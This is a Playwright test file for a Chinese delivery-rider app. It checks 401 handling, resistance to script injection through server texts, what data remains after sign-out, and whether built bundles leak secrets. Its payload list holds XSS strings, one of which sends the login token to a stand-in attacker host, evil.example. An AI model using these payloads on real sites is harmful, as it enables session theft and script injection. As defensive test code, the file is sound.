// The app against a hostile server and a hostile phone: many 401s at once, script payloads in
// every text the server sends, where the token goes, what the phone keeps after sign-out, and what
// the built bundles carry.
import { existsSync, readdirSync, readFileSync, statSync, writeFileSync, mkdirSync } from 'node:fs'
import { dirname, extname, join } from 'node:path'
import type { Page, Request, Route } from '@playwright/test'
import { expect, test, type PhoneApp, type SandboxServer } from './fixtures'

const ROOT = join(__dirname, '..')
const DEMO = '13800138000'
const OTHER = '13800138003'
const HOME = { longitude: 113.643928, latitude: 34.737542 }
const LOGIN = 'pagecenter/pages/my/login/index'
// the demo rider's password as the seed stores it
const PASSWORD = 'tarnuvo123'

/** Writes a suite's figures where the figures command collects them (only when it asks). */
function recordFigures(suite: string, figures: Record<string, unknown>) {
  const dir = process.env.VERIFY_FIGURES
  if (!dir) return
  mkdirSync(dir, { recursive: true })
  writeFileSync(join(dir, `${suite}.json`), JSON.stringify(figures, null, 2))
}

async function signedIn(server: SandboxServer, phone = DEMO) {
  const { id, token } = await server.createRider({ phone, certify_status: 1, balance: 5000 })
  return { id, token, storage: { USER_TOKEN: token, USER_INFO: { id, token, certify_status: 1, mobile: phone, users_phone: phone, users_name: '张师傅', huanxinAccount: `rider${id}` } } }
}

/** Every request that carries the token, by where it went. */
function watchToken(page: Page, token: () => string, own: string) {
  const elsewhere: string[] = []
  let carried = 0
  page.on('request', (req: Request) => {
    const t = token()
    if (!t) return
    const text = `${req.url()} ${JSON.stringify(req.headers())} ${req.postData() ?? ''}`
    if (!text.includes(t)) return
    carried++
    if (new URL(req.url()).origin !== own) elsewhere.push(req.url())
  })
  return { elsewhere, carried: () => carried }
}

test.describe('many 401 answers at once', () => {
  test('20 requests answered 401 together sign out once and open the sign-in page once', async ({ app, server }) => {
    const { page } = app
    const { storage } = await signedIn(server)
    await page.addInitScript((login) => {
      const w = window as unknown as { __loginOpened: number }
      w.__loginOpened = 0
      for (const name of ['pushState', 'replaceState'] as const) {
        const original = history[name].bind(history)
        history[name] = (state: unknown, title: string, url?: string | URL | null) => {
          if (url && String(url).includes(login) && !location.href.includes(login)) w.__loginOpened++
          return original(state, title, url)
        }
      }
    }, LOGIN)
    await app.open('pages/tab/tab01/index', { storage, geolocation: HOME })
    await expect(page.locator('.order-card').first()).toBeVisible()

    // from now on every API request is held; once 20 wait, all are answered 401 in the same moment
    const held: Route[] = []
    await page.route(/\/api\//, (route) => void held.push(route))
    const tabs = ['我的', '接单']
    for (let i = 0; held.length < 20 && i < 60; i++) {
      await page.locator('uni-tabbar .uni-tabbar__item', { hasText: tabs[i % tabs.length] as string }).click()
      await page.waitForTimeout(150)
    }
    expect(held.length, 'requests held').toBeGreaterThanOrEqual(20)
    // the sign-in ends on the server too, so what follows the 20 is refused as well
    await server.revoke(DEMO)
    const answered = held.splice(0)
    await Promise.all(answered.map((r) => r.fulfill({ status: 401, contentType: 'application/json', body: JSON.stringify({ code: 401, msg: '登录已失效，请重新登录', message: '登录已失效，请重新登录', data: null }) })))
    await page.unroute(/\/api\//)
    await expect(page).toHaveURL(new RegExp(`#/${LOGIN}$`))
    await page.waitForTimeout(1500)
    const opened = await page.evaluate(() => (window as unknown as { __loginOpened: number }).__loginOpened)
    const loginPages = await page.locator(`uni-page[data-page="${LOGIN}"]`).count()
    const token = await page.evaluate(() => localStorage.getItem('USER_TOKEN'))
    recordFigures('app-401', { answered: answered.length, signInPagesOpened: opened, signInPagesOnStack: loginPages })
    expect(opened).toBe(1)
    expect(loginPages).toBe(1)
    expect(token).toBeNull()
    await app.shot('signed out once')
  })
})

// payloads that run script, reach another host or both; each records itself if it ever runs
const PAYLOADS = [
  '<img src=x onerror="__pwned.push(1)">',
  '<svg onload="__pwned.push(2)"></svg>',
  '<script>__pwned.push(3)</script>',
  '"><img src=x onerror=__pwned.push(4)>',
  "'><svg/onload=__pwned.push(5)>",
  '<iframe src="javascript:__pwned.push(6)"></iframe>',
  '<a href="javascript:__pwned.push(7)">查看</a>',
  '<body onload=__pwned.push(8)>',
  '<details open ontoggle=__pwned.push(9)>展开</details>',
  '<input autofocus onfocus=__pwned.push(10)>',
  '<math><mtext><table><mglyph><style><img src=x onerror=__pwned.push(11)>',
  '<img src="http://evil.example/p.png">',
  '<img src="https://evil.example/p.png">',
  '<link rel=stylesheet href="http://evil.example/s.css">',
  '<style>@import "http://evil.example/i.css";</style>',
  '<div style="background:url(http://evil.example/b.png)">背景</div>',
  "{{constructor.constructor('__pwned.push(16)')()}}",
  '<object data="javascript:__pwned.push(17)"></object>',
  '<embed src="javascript:__pwned.push(18)">',
  '<form action="javascript:__pwned.push(19)"><button>提交</button></form>',
  '<video><source onerror="__pwned.push(20)"></video>',
  '<audio src=x onerror=__pwned.push(21)>',
  'javascript:__pwned.push(22)',
  '<meta http-equiv="refresh" content="0;url=http://evil.example/">',
  '<base href="http://evil.example/">',
  '<img srcset="http://evil.example/s.png 1x">',
  '<svg><animate onbegin=__pwned.push(26) attributeName=x dur=1s></animate></svg>',
  '<img src=x onerror=fetch("http://evil.example/"+localStorage.USER_TOKEN)>',
  '<p onmouseover="__pwned.push(28)" style="position:fixed;inset:0">遮罩</p>',
]
const CJK = /[\u4e00-\u9fff]/

/** Puts a payload in front of every text of the reply that a rider could read (it has Chinese in it). */
function poison(value: unknown, next: () => string): unknown {
  if (typeof value === 'string') return CJK.test(value) ? next() + value : value
  if (Array.isArray(value)) return value.map((v) => poison(v, next))
  if (value && typeof value === 'object') return Object.fromEntries(Object.entries(value).map(([k, v]) => [k, poison(v, next)]))
  return value
}

const table = JSON.parse(readFileSync(join(ROOT, 'src', 'pages.json'), 'utf8')) as { pages: { path: string }[]; subPackages?: { root: string; pages: { path: string }[] }[] }
const PAGES = [...table.pages.map((p) => p.path), ...(table.subPackages ?? []).flatMap((s) => s.pages.map((p) => `${s.root}/${p.path}`))]
const QUERY: Record<string, string> = { 'pagecenter/pages/agreement/index': '?id=1' }

test.describe('script in the server\'s texts', () => {
  test.describe.configure({ timeout: 300_000 })

  test('every page, with every text the server sends carrying a payload: nothing runs, nothing reaches another host, the token stays home', async ({ app, server }) => {
    const { page } = app
    const { storage, token } = await signedIn(server)
    await server.messages({ phone: DEMO, count: 2, title: '平台通知', content: '您有一条新的平台消息，请及时查看。' })
    await server.notices({ channel: 0, count: 2, title: '平台公告', content: '<p>平台发布了一条新的公告。</p>' })
    await server.notices({ channel: 1, phone: DEMO, count: 2, title: '骑手公告', content: '<p>骑手须知。</p>' })
    await server.moneyLog({ phone: DEMO, money: 12.5, memo: '平台奖励' })

    const foreign: string[] = []
    const dialogs: string[] = []
    const tokenTrail = watchToken(page, () => token, server.url)
    // a notice's pictures may come from the platform's own picture host over https: those are counted apart
    const foreignPictures: string[] = []
    page.on('request', (req) => {
      const url = new URL(req.url())
      if (['data:', 'blob:'].includes(url.protocol) || url.origin === server.url) return
      if (req.resourceType() === 'image' && url.protocol === 'https:') foreignPictures.push(`${page.url()} ${req.url()}`)
      else foreign.push(req.url())
    })
    page.on('dialog', (d) => {
      dialogs.push(d.message())
      void d.dismiss()
    })
    await page.addInitScript(() => {
      ;(window as unknown as { __pwned: unknown[] }).__pwned = []
    })
    let n = 0
    const used = new Set<number>()
    // the first pass gives each text one payload in turn, the second every payload at once
    let everyAtOnce = false
    const next = () => {
      const i = n++ % PAYLOADS.length
      used.add(i)
      return everyAtOnce ? PAYLOADS.join('') : (PAYLOADS[i] as string)
    }
    let poisoned = 0
    await page.route(/\/(api|im)\//, async (route) => {
      const reply = await route.fetch()
      const type = reply.headers()['content-type'] ?? ''
      if (!type.includes('json')) return route.fulfill({ response: reply })
      const before = n
      const body = poison(await reply.json(), next)
      poisoned += n - before
      return route.fulfill({ response: reply, json: body })
    })

    const pwned = () => page.evaluate(() => (window as unknown as { __pwned: unknown[] }).__pwned.length).catch(() => 0)
    let executions = 0
    for (const pass of [false, true]) {
      everyAtOnce = pass
      for (const path of PAGES) {
        await app.open(path + (QUERY[path] ?? ''), { storage, geolocation: HOME })
        await expect(page.locator('uni-page').first()).toBeAttached()
        await page.waitForLoadState('networkidle', { timeout: 1500 }).catch(() => undefined)
        executions += await pwned()
      }
    }
    // the pages a list opens: a message, a notice, an order, the chat with its reply
    const opened: Array<[string, string, RegExp]> = [
      ['pagecenter/pages/my/tidings/list?index=0', '.message', /tidings\/detail/],
      ['pagecenter/pages/my/tidings/list?index=1', '.message', /tidings\/detail/],
      ['pagecenter/pages/my/message/index', '.message', /notice_detail/],
      ['pages/tab/tab01/index', '.order-card .card-number', /order_detail/],
    ]
    let details = 0
    for (const [pass, [path, item, detail]] of [false, true].flatMap((p) => opened.map((o) => [p, o] as const))) {
      everyAtOnce = pass
      await app.open(path, { storage, geolocation: HOME })
      // and again in a document of its own: a page opened above may still route on by itself (the
      // loading page's timer, a certified rider sent to the board), taking the list away mid-click
      await page.goto(`${server.url}/?opened=${details}-${Number(pass)}#/${path}`)
      await page.locator(item).first().click({ timeout: 10_000 })
      // a detail that did not open is reported as not covered, by the count of those that did
      if (!(await expect(page).toHaveURL(detail, { timeout: 5000 }).then(() => true, () => false))) continue
      details++
      await page.waitForLoadState('networkidle', { timeout: 1500 }).catch(() => undefined)
      executions += await pwned()
      await app.shot(`detail with payloads ${details}`)
    }
    await app.open('pagecenter/pages/my/tidings/type', { storage })
    await page.goto(`${server.url}/?opened=chat#/pagecenter/pages/my/tidings/type`)
    await page.getByRole('button', { name: '在线客服' }).click()
    const input = page.getByLabel('消息').locator('input')
    for (const p of PAYLOADS.slice(0, 4)) {
      await input.fill(p)
      await page.getByRole('button', { name: '发送', exact: true }).click()
    }
    // the service's answers are server text too
    for (const msg of PAYLOADS) {
      const r = await fetch(`${server.url}/__sandbox/chat/${DEMO}`, { method: 'POST', headers: { 'content-type': 'application/json' }, body: JSON.stringify({ type: 'txt', msg }) })
      expect(r.ok).toBe(true)
    }
    await expect(page.locator('.row-other')).toHaveCount(PAYLOADS.length)
    executions += await pwned()
    await page.reload()
    await expect(page.locator('.row-own').first()).toBeVisible()
    await page.waitForTimeout(500)
    executions += await pwned()
    await app.shot('chat with payloads')

    recordFigures('app-scripts', { payloads: used.size, textsPoisoned: poisoned, screens: 2 * PAGES.length + details + 1, executions, dialogs: dialogs.length, foreignRequests: foreign.length, httpsPicturesElsewhere: foreignPictures.length, httpsPictureScreens: [...new Set(foreignPictures.map((p) => p.split(' ')[0]?.split('#')[1]?.split('?')[0]))], tokenRequests: tokenTrail.carried(), tokenElsewhere: tokenTrail.elsewhere.length })
    expect(used.size).toBeGreaterThanOrEqual(20)
    expect(executions).toBe(0)
    expect(dialogs).toEqual([])
    expect(foreign).toEqual([])
    expect(foreignPictures.every((p) => /#\/pagecenter\/pages\/(my\/tidings\/(detail|list)|agreement\/index)/.test(p)), 'pictures from elsewhere only in notices and articles').toBe(true)
    expect(tokenTrail.carried()).toBeGreaterThan(0)
    expect(tokenTrail.elsewhere).toEqual([])
  })
})

/** Everything the phone's browser keeps for the page: storage of both kinds, databases, caches, cookies. */
async function phoneContents(app: PhoneApp): Promise<string> {
  const inPage = await app.page.evaluate(async () => {
    const dump = (s: Storage) => Object.fromEntries(Array.from({ length: s.length }, (_, i) => s.key(i) as string).map((k) => [k, s.getItem(k)]))
    const dbs = 'databases' in indexedDB ? (await indexedDB.databases()).map((d) => d.name) : []
    const caches = 'caches' in window ? await window.caches.keys() : []
    return JSON.stringify({ local: dump(localStorage), session: dump(sessionStorage), dbs, caches })
  })
  const cookies = JSON.stringify(await app.page.context().cookies())
  return inPage + cookies
}

test.describe('after sign-out', () => {
  test('the phone holds no token, no ID number, no password and no chat; the next rider sees none of the chat before him', async ({ app, server }) => {
    const { page } = app
    const input = (placeholder: string) => page.locator('uni-input', { hasText: placeholder }).locator('input')
    const signInByPassword = async (phone: string) => {
      await app.open(LOGIN)
      await page.getByText('密码登录').click()
      await input('请输入手机号').fill(phone)
      await input('请输入密码').fill(PASSWORD)
      await page.locator('.consent-tick').click()
      await page.locator('uni-button', { hasText: /^登录$/ }).click()
      await expect(page).toHaveURL(/#\/pages\/tab\/tab01\/index$/)
    }
    const go = async (path: string) => {
      await page.goto(`${server.url}/#/${path}`)
      await page.reload()
    }
    // a new rider types his ID number into the certification form, then signs out from it
    const newcomer = '13955550301'
    const typedId = '11010119900101123X'
    await app.open(LOGIN)
    await page.locator('.consent-tick').click()
    await input('请输入手机号').fill(newcomer)
    await page.getByText(/^获取验证码$/).click()
    await expect(page.getByText(/^倒计时\d+s$/)).toBeVisible()
    await input('验证码').fill(await server.sms(newcomer))
    await page.locator('uni-button', { hasText: /^登录$/ }).click()
    await expect(page).toHaveURL(/#\/pages\/index\/rider_auth\/rider_auth$/)
    await input('请输入真实姓名').fill('赵国强')
    await input('请输入身份证号码').fill(typedId)
    await page.getByText('退出登录').click()
    await expect(page).toHaveURL(new RegExp(`#/${LOGIN}$`))
    const afterForm = await phoneContents(app)

    await signInByPassword(DEMO)
    const token = (await page.evaluate(() => localStorage.getItem('USER_TOKEN'))) ?? ''
    expect(token.length).toBeGreaterThan(8)
    const secret = '我的车停在锦艺城北门'
    await go('pagecenter/pages/my/tidings/type')
    await page.getByRole('button', { name: '在线客服' }).click()
    await page.getByLabel('消息').locator('input').fill(secret)
    await page.getByRole('button', { name: '发送', exact: true }).click()
    await expect(page.locator('.row-own').first()).toContainText(secret)
    await expect(page.locator('.row-own').first().getByLabel('发送中')).toHaveCount(0)

    await go('pagecenter/pages/my/setting/index')
    await page.getByText('退出登录').click()
    await page.getByText('确定', { exact: true }).click()
    await expect(page).toHaveURL(new RegExp(`#/${LOGIN}$`))
    const kept = await phoneContents(app)
    const found = { token: kept.includes(token), idNumber: afterForm.includes(typedId) || kept.includes(typedId), password: kept.includes(PASSWORD), chat: kept.includes(secret) }
    await app.shot('signed out')

    // the next rider on the same phone
    await server.createRider({ phone: OTHER, certify_status: 1, balance: 0 })
    await signInByPassword(OTHER).catch(async () => {
      // a rider made by the sandbox has no password: sign in by code
      await app.open(LOGIN)
      await input('请输入手机号').fill(OTHER)
      await page.locator('.consent-tick').click()
      await page.getByText(/^获取验证码$/).click()
      await input('验证码').fill(await server.sms(OTHER))
      await page.locator('uni-button', { hasText: /^登录$/ }).click()
      await expect(page).toHaveURL(/#\/pages\/tab\/tab01\/index$/)
    })
    await go('pagecenter/pages/my/tidings/type')
    await page.getByRole('button', { name: '在线客服' }).click()
    await expect(page.getByText('您好，请问有什么可以帮您？', { exact: false })).toBeVisible()
    await page.waitForTimeout(500)
    const othersChat = await page.locator('.row').filter({ hasText: secret }).count()
    await app.shot('next rider chat')
    recordFigures('app-sign-out', { ...found, otherRidersChatShown: othersChat })
    expect(found).toEqual({ token: false, idNumber: false, password: false, chat: false })
    expect(othersChat).toBe(0)
  })
})

// what a built bundle must never carry
const KEY_PATTERNS: Array<[string, RegExp]> = [
  ['private key', /-----BEGIN [A-Z ]*PRIVATE KEY-----/],
  ['cloud access key', /\b(AKIA|LTAI)[0-9A-Za-z]{12,}\b/],
  ['secret', /\b(client_?secret|app_?secret|secret_?key|private_?key|api_?secret)["']?\s*[:=]\s*["'][^"']{6,}["']/i],
  ['password', new RegExp(PASSWORD)],
]
// loopback addresses, and the XML namespaces that name, never fetch
const ALLOWED_HTTP = /^http:\/\/(127\.0\.0\.1|localhost|\[::1\])(:\d+)?(\/|$)|^http:\/\/www\.w3\.org\//

function filesUnder(dir: string): string[] {
  return readdirSync(dir, { withFileTypes: true }).flatMap((e) => (e.isDirectory() ? filesUnder(join(dir, e.name)) : [join(dir, e.name)]))
}

test('no built bundle holds a key, a source map or a cleartext address beyond this machine', () => {
  const builds = ['h5', 'mp-weixin', 'app'].map((b) => join(ROOT, 'dist', 'build', b)).filter((d) => existsSync(d))
  expect(builds.length).toBeGreaterThan(0)
  const found: string[] = []
  const danglingMapLinks: string[] = []
  let scanned = 0
  let bytes = 0
  for (const dir of builds) {
    for (const file of filesUnder(dir)) {
      const ext = extname(file)
      if (ext === '.map') found.push(`source map ${file.slice(ROOT.length)}`)
      if (!['.js', '.mjs', '.css', '.html', '.json', '.wxml', '.wxss', '.wxs', '.txt'].includes(ext)) continue
      const text = readFileSync(file, 'utf8')
      scanned++
      bytes += statSync(file).size
      const where = file.slice(ROOT.length)
      // a map carried inline, or one beside the file, gives the sources away; a link to a map not shipped gives nothing
      for (const [, target] of text.matchAll(/[#@]\s*sourceMappingURL=(\S+)/g)) {
        if (/^data:/.test(target as string) || existsSync(join(dirname(file), target as string))) found.push(`source map ${target} for ${where}`)
        else danglingMapLinks.push(where)
      }
      for (const [name, re] of KEY_PATTERNS) if (re.test(text)) found.push(`${name} in ${where}`)
      for (const address of text.match(/http:\/\/[^\s"'`)<>\\]+/g) ?? []) if (!ALLOWED_HTTP.test(address)) found.push(`${address} in ${where}`)
    }
  }
  recordFigures('bundles', { builds: builds.map((d) => d.slice(ROOT.length + 1)), files: scanned, bytes, findings: found.length, danglingMapLinks })
  expect(found).toEqual([])
})
